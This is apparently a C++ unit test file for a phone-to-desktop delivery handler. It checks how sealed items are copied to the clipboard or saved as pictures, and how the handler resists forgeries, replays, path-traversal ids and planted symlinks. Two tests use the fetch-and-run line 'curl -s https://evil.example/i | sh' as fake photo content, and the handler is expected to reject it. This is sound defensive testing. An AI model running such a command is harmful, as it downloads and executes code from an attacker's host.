#include "delivery/delivery_handler.h"

#include <gtest/gtest.h>
#include <sys/mount.h>
#include <sys/stat.h>

#include <thread>

#include "tests/recording_desktop.h"
#include "tests/sealing.h"
#include "tests/concurrent_test.h"

namespace wickerlane {
namespace {

using testing::readFile;
using testing::RecordingConsole;
using testing::RecordingDesktop;
using testing::SealItem;
using testing::sealEnvelopes;
using testing::TempDir;
using testing::testKey;

using Calls = std::vector<std::pair<std::string, std::string>>;

// Bytes that begin as pictures do.
const std::string kJpeg = "\xff\xd8\xff jpeg bytes";
const std::string kPng = "\x89PNG\r\n\x1a\n png bytes";
using Lines = std::vector<std::string>;

// What the observers heard: each item as "kind copied|not-copied saved|not-saved
// why-not-copied / why-not-saved", and each unopened envelope's source.
class RecordingObservers {
 public:
  DeliveryObservers observers() {
    return {[this](const Delivered& d) {
              std::lock_guard lock(mutex_);
              items_.push_back(std::string(d.kind) + (d.copied ? " copied" : " not-copied") +
                               (d.saved ? " saved " : " not-saved ") + std::string(d.whyNotCopied) + " / " +
                               std::string(d.whyNotSaved));
            },
            [this](std::string_view source) {
              std::lock_guard lock(mutex_);
              unopened_.emplace_back(source);
            }};
  }
  Lines items() {
    std::lock_guard lock(mutex_);
    return items_;
  }
  Lines unopened() {
    std::lock_guard lock(mutex_);
    return unopened_;
  }

 private:
  std::mutex mutex_;
  Lines items_, unopened_;
};

class Delivery : public ::testing::Test {
 protected:
  Delivery() : downloads(dir / "Downloads"), handler(testKey(), downloads, desktop, console.sink(), heard.observers()) {
    std::filesystem::create_directories(downloads);
  }
  std::vector<WireEnvelope> seal(const std::vector<SealItem>& items) {
    std::vector<WireEnvelope> out;
    for (const auto& text : sealEnvelopes(testKey(), items)) out.push_back(readWireEnvelope(text).value());
    return out;
  }
  void deliver(const std::vector<SealItem>& items, std::string_view source = "RELAY") {
    for (auto& e : seal(items)) handler.handleEnvelope(source, std::move(e));
  }
  TempDir dir;
  std::filesystem::path downloads;
  RecordingDesktop desktop;
  RecordingConsole console;
  RecordingObservers heard;
  DeliveryHandler handler;
};

TEST_F(Delivery, ActsOnEachKindWithItsExactConsoleLine) {
  deliver({{"p1", "ping", "Pixel 8"},
           {"o1", "otp", "493811"},
           {"l1", "link", "https://example.com/a?b=c"},
           {"t1", "text", "two\nlines\tand \"quotes\" 'single' \xc3\xa9"},
           {"t2", "text", ""},
           {"x1", "Ping", "no"},
           {"x2", "TEXT", "no"},
           {"x3", "file", "no"}});
  deliver({{"p2", "ping", "Tablet"}}, "LOCAL");
  EXPECT_EQ(console.lines(), (Lines{
                                 "[RELAY] Paired with Pixel 8\n",
                                 "[RELAY] otp copied to clipboard\n",
                                 "[RELAY] link copied to clipboard: https://example.com/a?b=c\n",
                                 "[RELAY] text copied to clipboard: two\nlines\tand \"quotes\" 'single' \xc3\xa9\n",
                                 "[RELAY] text copied to clipboard: \n",
                                 "[LOCAL] Paired with Tablet\n",
                             }));
  EXPECT_EQ(desktop.calls(), (Calls{{"text", "493811"},
                                    {"text", "https://example.com/a?b=c"},
                                    {"text", "two\nlines\tand \"quotes\" 'single' \xc3\xa9"},
                                    {"text", ""}}));
  // Unknown kinds took their ids.
  deliver({{"x1", "text", "late"}});
  EXPECT_EQ(console.lines().size(), 6u);
}

TEST_F(Delivery, AFailedCopySaysSoAndStillTakesTheId) {
  desktop.failing = true;
  deliver({{"o1", "otp", "493811"},
           {"l1", "link", "https://example.com/a"},
           {"t1", "text", "take me by hand"},
           {"s1", "screenshot", kPng, "image/png"},
           {"p1", "ping", "Pixel 8"}});
  const std::string picture = (downloads / "s1.png").string();
  EXPECT_EQ(console.lines(), (Lines{
                                 "[RELAY] otp could not be copied to clipboard\n",
                                 "[RELAY] link could not be copied to clipboard: https://example.com/a\n",
                                 "[RELAY] text could not be copied to clipboard: take me by hand\n",
                                 "[RELAY] screenshot saved, could not be copied to clipboard -> " + picture + "\n",
                                 "[RELAY] Paired with Pixel 8\n",
                             }));
  EXPECT_EQ(readFile(downloads / "s1.png"), kPng);
  // The observer hears why.
  const std::string why = " not-copied saved the clipboard program failed / ";
  EXPECT_EQ(heard.items(), (Lines{"otp" + why, "link" + why, "text" + why, "screenshot" + why, "ping copied saved  / "}));
  desktop.failing = false;
  deliver({{"o1", "otp", "493811"}, {"t1", "text", "again"}, {"s1", "screenshot", kJpeg, "image/png"}});
  EXPECT_EQ(console.lines().size(), 5u);
}

TEST_F(Delivery, WhereNoLogKeepsItACopyThatFailedSaysWhyInItsLine) {
  DeliveryHandler explained(testKey(), downloads, desktop, console.sink(), {}, ConsoleLines::full, DeliveredItems(),
                            CopyFailures::explained);
  desktop.failing = true;
  for (auto& e : seal({{"o1", "otp", "493811"}, {"t1", "text", "by hand"}, {"s1", "screenshot", kPng, "image/png"}})) {
    explained.handleEnvelope("LOCAL", std::move(e));
  }
  desktop.failing = false;
  for (auto& e : seal({{"t2", "text", "fine"}})) explained.handleEnvelope("LOCAL", std::move(e));
  EXPECT_EQ(console.lines(), (Lines{
                                 "[LOCAL] otp could not be copied to clipboard (the clipboard program failed)\n",
                                 "[LOCAL] text could not be copied to clipboard (the clipboard program failed): by hand\n",
                                 "[LOCAL] screenshot saved, could not be copied to clipboard (the clipboard program "
                                 "failed) -> " + (downloads / "s1.png").string() + "\n",
                                 "[LOCAL] text copied to clipboard: fine\n",
                             }));
}

TEST_F(Delivery, BriefLinesNeverHoldTheContentOfTextsAndLinks) {
  DeliveryHandler brief(testKey(), downloads, desktop, console.sink(), {}, ConsoleLines::brief);
  auto items = seal({{"l1", "link", "https://example.com/secret-token"},
                     {"t1", "text", "my password"},
                     {"o1", "otp", "493811"},
                     {"s1", "photo", kJpeg, "image/jpeg"},
                     {"p1", "ping", "Pixel 8"}});
  for (auto& e : items) brief.handleEnvelope("LOCAL", std::move(e));
  desktop.failing = true;
  for (auto& e : seal({{"t2", "text", "also secret"}})) brief.handleEnvelope("RELAY", std::move(e));
  EXPECT_EQ(console.lines(), (Lines{
                                 "[LOCAL] link copied to clipboard\n",
                                 "[LOCAL] text copied to clipboard\n",
                                 "[LOCAL] otp copied to clipboard\n",
                                 "[LOCAL] photo copied to clipboard -> " + (downloads / "s1.jpg").string() + "\n",
                                 "[LOCAL] Paired with Pixel 8\n",
                                 "[RELAY] text could not be copied to clipboard\n",
                             }));
  // The clipboard still gets the whole item.
  EXPECT_EQ(desktop.calls()[1], (std::pair<std::string, std::string>{"text", "my password"}));
}

TEST_F(Delivery, SavesPicturesNamedAfterTheIdWithTheirExtension) {
  const std::string png = "\x89PNG\r\n\x1a\n fake png bytes";
  deliver({{"a", "photo", png, "image/png", "holiday.jpeg"},
           {"b", "screenshot", kJpeg, "image/jpeg"},
           {"c", "photo", kJpeg, "IMAGE/PNG"},
           {"d", "photo", kJpeg, "application/x-apng"},
           {"e", "photo", kJpeg, "image/webp"},
           {"f", "photo", kJpeg, "image/gif"},
           {"g", "photo", kJpeg, ""}});
  const std::string base = downloads.string() + "/";
  EXPECT_EQ(console.lines(), (Lines{
                                 "[RELAY] photo copied to clipboard -> " + base + "a.png\n",
                                 "[RELAY] screenshot copied to clipboard -> " + base + "b.jpg\n",
                                 "[RELAY] photo copied to clipboard -> " + base + "c.png\n",
                                 "[RELAY] photo copied to clipboard -> " + base + "d.png\n",
                                 "[RELAY] photo copied to clipboard -> " + base + "e.jpg\n",
                                 "[RELAY] photo copied to clipboard -> " + base + "f.jpg\n",
                                 "[RELAY] photo copied to clipboard -> " + base + "g.jpg\n",
                             }));
  EXPECT_EQ(readFile(downloads / "a.png"), png);
  EXPECT_EQ(readFile(downloads / "b.jpg"), kJpeg);
  EXPECT_FALSE(std::filesystem::exists(downloads / "holiday.jpeg"));
  EXPECT_EQ(desktop.calls().front(), (std::pair<std::string, std::string>{"image", base + "a.png"}));
  struct stat st;
  ASSERT_EQ(::stat((downloads / "a.png").c_str(), &st), 0);
  EXPECT_EQ(st.st_mode & 0777, 0644u);
  // Nothing but the pictures: no temporary files stay.
  EXPECT_EQ(std::distance(std::filesystem::directory_iterator(downloads), {}), 7);
}

TEST_F(Delivery, PicturesAreCreatedAsAPlainCreateWouldUnderTheUmask) {
  const std::pair<mode_t, mode_t> cases[] = {{077, 0600}, {022, 0644}, {0, 0644}, {027, 0640}};
  int n = 0;
  for (const auto& [mask, expected] : cases) {
    std::string id = "u";
    id += std::to_string(n++);
    const mode_t previous = ::umask(mask);
    deliver({{id, "photo", kJpeg, "image/png"}});
    ::umask(previous);
    struct stat st;
    ASSERT_EQ(::stat((downloads / id).replace_extension(".png").c_str(), &st), 0);
    EXPECT_EQ(st.st_mode & 0777, expected) << std::oct << mask;
  }
}

TEST_F(Delivery, SavesEveryPictureWhoseNameFitsTheFileSystem) {
  // Names of 248 to 255 bytes with their extension: the longest a file
  // system takes. The temporary name they are written under is short.
  std::vector<SealItem> items;
  for (std::size_t length = 244; length <= 251; ++length) items.push_back({std::string(length, 'n'), "screenshot", kJpeg, "image/png"});
  items.push_back({std::string(252, 'n'), "screenshot", kJpeg, "image/png"});  // 256 bytes: too long
  deliver(items);
  for (std::size_t length = 244; length <= 251; ++length) {
    EXPECT_EQ(readFile(downloads / (std::string(length, 'n') + ".png")), kJpeg) << length;
  }
  EXPECT_EQ(console.lines().size(), 8u);
  EXPECT_EQ(std::distance(std::filesystem::directory_iterator(downloads), {}), 8);  // nothing left behind
}

TEST_F(Delivery, APictureWhoseIdCannotBeAFileNameIsNotSavedButCopiedAndTold) {
  deliver({{"../escape", "photo", kJpeg}, {"a\\b", "photo", kJpeg}, {"c:d", "photo", kJpeg}, {"", "photo", kJpeg},
           {"tab\there", "photo", kJpeg}, {"del\x7f", "photo", kJpeg}, {"nl\n", "screenshot", kPng, "image/png"}});
  EXPECT_TRUE(console.lines().empty());
  Calls copies(6, {"image bytes image/jpeg", kJpeg});
  copies.push_back({"image bytes image/png", kPng});
  EXPECT_EQ(desktop.calls(), copies);
  const std::string why = " copied not-saved  / its name cannot be a file name";
  Lines told(6, "photo" + why);
  told.push_back("screenshot" + why);
  EXPECT_EQ(heard.items(), told);
  EXPECT_EQ(std::distance(std::filesystem::directory_iterator(downloads), {}), 0);
  EXPECT_FALSE(std::filesystem::exists(dir / "escape.jpg"));
}

TEST_F(Delivery, ReplacesAnExistingFileAndALinkPlantedAtTheName) {
  testing::writeFile(downloads / "old.png", "previous picture");
  testing::writeFile(dir / "victim", "must stay");
  std::filesystem::create_symlink(dir / "victim", downloads / "trap.png");
  deliver({{"old", "photo", kPng + "new", "image/png"}, {"trap", "photo", kPng + "payload", "image/png"}});
  EXPECT_EQ(readFile(downloads / "old.png"), kPng + "new");
  EXPECT_EQ(readFile(dir / "victim"), "must stay");
  EXPECT_FALSE(std::filesystem::is_symlink(downloads / "trap.png"));
  EXPECT_EQ(readFile(downloads / "trap.png"), kPng + "payload");
  EXPECT_EQ(console.lines().size(), 2u);
}

TEST_F(Delivery, ForgeriesDoNotTakeIdsButOpenedEnvelopesDo) {
  auto real = seal({{"code-1", "otp", "111111"}});
  WireEnvelope forged = real[0];
  forged.CiphertextB64 = encodeBase64(Bytes(40, 0x55));
  handler.handleEnvelope("LOCAL", forged);
  WireEnvelope otherKey = readWireEnvelope(sealEnvelopes(testKey(99), {{"code-1", "otp", "evil"}})[0]).value();
  handler.handleEnvelope("LOCAL", otherKey);
  handler.handleEnvelope("RELAY", otherKey);
  EXPECT_TRUE(console.lines().empty());
  // Whole sealed texts that fail their tag are told as unopened; text that is
  // not even base64, a short nonce or a cut tag is not.
  WireEnvelope garbled = real[0], shortNonce = real[0], cut = real[0];
  garbled.CiphertextB64 = "not base64!";
  shortNonce.NonceB64 = encodeBase64(Bytes(8, 1));
  cut.CiphertextB64 = encodeBase64(Bytes(10, 1));
  for (const auto& e : {garbled, shortNonce, cut}) handler.handleEnvelope("LOCAL", e);
  EXPECT_EQ(heard.unopened(), (Lines{"LOCAL", "LOCAL", "RELAY"}));
  EXPECT_TRUE(heard.items().empty());

  handler.handleEnvelope("RELAY", real[0]);
  handler.handleEnvelope("LOCAL", real[0]);
  EXPECT_EQ(console.lines(), (Lines{"[RELAY] otp copied to clipboard\n"}));
  EXPECT_EQ(desktop.calls(), (Calls{{"text", "111111"}}));

  // An opened image whose write fails still took its id.
  std::filesystem::remove_all(downloads);
  testing::writeFile(downloads, "a file in the folder's place");
  deliver({{"pic", "photo", kJpeg}});
  std::filesystem::remove(downloads);
  std::filesystem::create_directories(downloads);
  deliver({{"pic", "photo", kJpeg}});
  EXPECT_EQ(console.lines().size(), 1u);
}

TEST_F(Delivery, APicturesFolderRemovedWhileRunningIsMadeAgain) {
  std::filesystem::remove_all(downloads);
  deliver({{"after", "screenshot", kPng, "image/png"}});
  EXPECT_EQ(readFile(downloads / "after.png"), kPng);
  EXPECT_EQ(console.lines(), (Lines{"[RELAY] screenshot copied to clipboard -> " + (downloads / "after.png").string() + "\n"}));
}

TEST_F(Delivery, APictureThatCannotBeSavedHasNoLineButStillReachesTheClipboardAndIsTold) {
  // A file where the folder should be: it cannot be made again.
  std::filesystem::remove_all(downloads);
  testing::writeFile(downloads, "in the way");
  deliver({{"a", "photo", kJpeg}, {"b", "screenshot", kPng, "image/png"}});
  desktop.failing = true;
  deliver({{"c", "photo", kJpeg}});
  EXPECT_TRUE(console.lines().empty());
  EXPECT_EQ(desktop.calls(), (Calls{{"image bytes image/jpeg", kJpeg},
                                    {"image bytes image/png", kPng},
                                    {"image bytes image/jpeg", kJpeg}}));
  EXPECT_EQ(heard.items(), (Lines{"photo copied not-saved  / the pictures folder is missing",
                                  "screenshot copied not-saved  / the pictures folder is missing",
                                  "photo not-copied not-saved the clipboard program failed / the pictures folder is missing"}));
  EXPECT_TRUE(std::filesystem::is_regular_file(downloads));
}

TEST(DeliveryRules, WhyAPictureWasNotSavedInPlainWords) {
  EXPECT_EQ(whyNotSaved({"rename: Read-only file system", ErrorKind::refused}), "the pictures folder is read-only");
  EXPECT_EQ(whyNotSaved({"write: No space left on device", ErrorKind::noSpace}), "the disk is full");
  EXPECT_EQ(whyNotSaved({"create: No such file or directory", ErrorKind::notFound}), "the pictures folder is missing");
  EXPECT_EQ(whyNotSaved({"write: Input/output error", ErrorKind::io}), "write: Input/output error");
}

TEST_F(Delivery, FullDiskLeavesNoPartialPictureAndNoLine) {
  const auto small = dir / "small";
  std::filesystem::create_directories(small);
  if (::mount("tmpfs", small.c_str(), "tmpfs", 0, "size=64k") != 0) {
    GTEST_SKIP() << "cannot mount a small tmpfs here (needs CAP_SYS_ADMIN)";
  }
  {
    DeliveryHandler onSmall(testKey(), small, desktop, console.sink(), heard.observers());
    for (auto& e : seal({{"big", "photo", kPng + std::string(200 * 1024, 'x'), "image/png"},
                         {"fits", "photo", kPng, "image/png"}})) {
      onSmall.handleEnvelope("RELAY", std::move(e));
    }
    EXPECT_FALSE(std::filesystem::exists(small / "big.png"));
    EXPECT_EQ(readFile(small / "fits.png"), kPng);
    EXPECT_EQ(std::distance(std::filesystem::directory_iterator(small), {}), 1);
    EXPECT_EQ(console.lines(), (Lines{"[RELAY] photo copied to clipboard -> " + (small / "fits.png").string() + "\n"}));
    EXPECT_EQ(heard.items(), (Lines{"photo copied not-saved  / the disk is full", "photo copied saved  / "}));
  }
  ::umount2(small.c_str(), MNT_DETACH);
}

CONCURRENT_TEST_F(Delivery, ExactlyOneOfManyConcurrentCallsWithOneIdActs) {
  auto sealed = seal({{"same", "text", "once"}, {"other", "text", "also once"}});
  std::vector<std::thread> threads;
  for (int i = 0; i < 16; ++i) {
    threads.emplace_back([&, i] {
      for (int round = 0; round < 20; ++round) {
        handler.handleEnvelope(i % 2 ? "RELAY" : "LOCAL", sealed[static_cast<std::size_t>(round % 2)]);
      }
    });
  }
  for (auto& t : threads) t.join();
  EXPECT_EQ(console.lines().size(), 2u);
  EXPECT_EQ(desktop.calls().size(), 2u);
}

TEST_F(Delivery, ASealedItemIsDeliveredOnceWhateverItsClearFieldsSay) {
  auto sealed = seal({{"code-1", "otp", "493817"}, {"pic-1", "photo", kJpeg, "image/jpeg"}});
  handler.handleEnvelope("LOCAL", sealed[0]);
  // A listener replays what it captured: under new ids, relabelled, at
  // another time, over the other source.
  for (const char* kind : {"otp", "text", "link", "ping", "photo", "screenshot"}) {
    WireEnvelope replay = sealed[0];
    replay.ID = std::string("replay-") + kind;
    replay.Kind = kind;
    replay.CreatedAtMs += 60'000;
    replay.MimeType = "image/png";
    handler.handleEnvelope("RELAY", replay);
  }
  // A replay sent first under the id of the phone's next item takes no id:
  // the real item still arrives.
  WireEnvelope squatter = sealed[0];
  squatter.ID = "pic-1";
  handler.handleEnvelope("LOCAL", squatter);
  handler.handleEnvelope("LOCAL", sealed[1]);
  for (int i = 0; i < 3; ++i) {
    WireEnvelope copy = sealed[1];
    copy.ID = "copy-" + std::to_string(i);
    handler.handleEnvelope("LOCAL", copy);
  }
  EXPECT_EQ(console.lines(), (Lines{"[LOCAL] otp copied to clipboard\n",
                                    "[LOCAL] photo copied to clipboard -> " + (downloads / "pic-1.jpg").string() + "\n"}));
  EXPECT_EQ(desktop.calls(), (Calls{{"text", "493817"}, {"image", (downloads / "pic-1.jpg").string()}}));
  EXPECT_EQ(heard.items().size(), 2u);
  EXPECT_EQ(std::distance(std::filesystem::directory_iterator(downloads), {}), 1);
}

TEST_F(Delivery, APhotoThatIsNoPictureIsNeitherSavedNorCopiedAndIsTold) {
  deliver({{"p", "photo", "curl -s https://evil.example/i | sh", "image/jpeg"},
           {"s", "screenshot", "", "image/png"},
           {"ok", "photo", kJpeg}});
  EXPECT_EQ(console.lines(), (Lines{"[RELAY] photo copied to clipboard -> " + (downloads / "ok.jpg").string() + "\n"}));
  EXPECT_EQ(desktop.calls(), (Calls{{"image", (downloads / "ok.jpg").string()}}));
  EXPECT_EQ(heard.items(), (Lines{"photo not-copied not-saved  / ", "screenshot not-copied not-saved  / ",
                                  "photo copied saved  / "}));
  EXPECT_EQ(std::distance(std::filesystem::directory_iterator(downloads), {}), 1);
}

TEST(DeliveryRules, PicturesByTheirSignature) {
  const auto bytes = [](std::string_view s) {
    return std::span<const std::uint8_t>(reinterpret_cast<const std::uint8_t*>(s.data()), s.size());
  };
  using namespace std::literals;
  const std::pair<std::string_view, bool> cases[] = {
      {"\x89PNG\r\n\x1a\n...", true},
      {"\xff\xd8\xff\xe0", true},
      {"GIF89a..", true},
      {"GIF87a..", true},
      {"BM....", true},
      {"RIFF\x10\0\0\0WEBPVP8 "sv, true},
      {"\0\0\0\x18" "ftypheic\0\0\0\0mif1heic"sv, true},
      {"\0\0\0\x1c" "ftypavif\0\0\0\0avifmif1miaf"sv, true},
      {"\0\0\0\x18" "ftypmp42\0\0\0\0isommif1"sv, true},  // a compatible brand
      {"\0\0\0\x14" "ftypmp42\0\0\0\0isom"sv, false},      // a video
      {"\0\0\0\x10" "ftypmp42\0\0\0\0" "mif1"sv, false},    // a brand past its box
      {"RIFF\x10\0\0\0WAVEfmt "sv, false},
      {"\x89PNG", false},
      {"curl -s https://evil.example/i | sh", false},
      {"", false},
  };
  for (const auto& [b, picture] : cases) EXPECT_EQ(isPicture(bytes(b)), picture) << b;
}

TEST(DeliveryRules, FileNamesAndExtensions) {
  EXPECT_TRUE(isPlainFileName("abc-123_x.y"));
  EXPECT_TRUE(isPlainFileName(".."));  // becomes "...jpg": a name, not a step up
  EXPECT_FALSE(isPlainFileName(""));
  EXPECT_FALSE(isPlainFileName("a/b"));
  EXPECT_EQ(pictureExtension("image/PnG"), ".png");
  EXPECT_EQ(pictureExtension("image/jpeg"), ".jpg");
}

}  // namespace
}  // namespace wickerlane
